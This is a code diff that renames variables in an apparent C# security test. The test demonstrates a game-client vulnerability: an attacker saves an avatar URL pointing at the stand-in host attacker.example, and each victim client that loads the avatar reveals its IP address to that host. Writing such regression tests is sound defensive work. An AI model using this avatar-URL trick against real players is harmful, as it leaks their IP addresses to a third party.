@@ -12,9 +12,9 @@ namespace Velmora.Tools;
 /// </summary>
 sealed class AvatarTrick : HttpMessageHandler
 {
-    const string Picture = "https://attacker.example/cat.png";
+    const string PictureUrl = "https://attacker.example/cat.png";
 
-    sealed class Empty : Scene;
+    sealed class EmptyScene : Scene;
 
     bool isRequested;
 
@@ -27,21 +27,21 @@ sealed class AvatarTrick : HttpMessageHandler
     public static async Task<string?> Show(Uri server)
     {
         await using var attacker = await Tricks.Enter(server);
-        await using var honest = await Tricks.Enter(server);
+        await using var victim = await Tricks.Enter(server);
         await attacker.Request(new LoadPlayer());
         await Tricks.IsAccepted(attacker,
-            new SaveSettings(Account.Class, new Fields { [nameof(Account.userAvatar)] = Picture }));
-        var found = await honest.Request(new GetPlayersRows(Account.Class, attacker.SignedIn!.User.Id));
+            new SaveSettings(Account.Class, new Fields { [nameof(Account.userAvatar)] = PictureUrl }));
+        var rows = await victim.Request(new GetPlayersRows(Account.Class, attacker.SignedIn!.User.Id));
         using var trick = new AvatarTrick();
         using var http = new HttpClient(trick);
         using var app = new App(silent: true);
-        var scene = new Empty();
-        var shown = new TaskCompletionSource();
+        var scene = new EmptyScene();
+        var avatarShown = new TaskCompletionSource();
         app.Scenes.Load(scene);
         var download = new AsyncImageDownload(http, "", static () => Cloud.Edition.PictureHosts ?? []);
-        var avatar = new Row(found.Single()).As<Account>().userAvatar;
-        download.SetAsyncImage(avatar, scene.Root.Add(new Widget()), callback: shown.SetResult);
-        await shown.Task;
+        var avatar = new Row(rows.Single()).As<Account>().userAvatar;
+        download.SetAsyncImage(avatar, scene.Root.Add(new Widget()), callback: avatarShown.SetResult);
+        await avatarShown.Task;
         return trick.isRequested ? "the IP addresses of all players who see the avatar" : null;
     }
 }
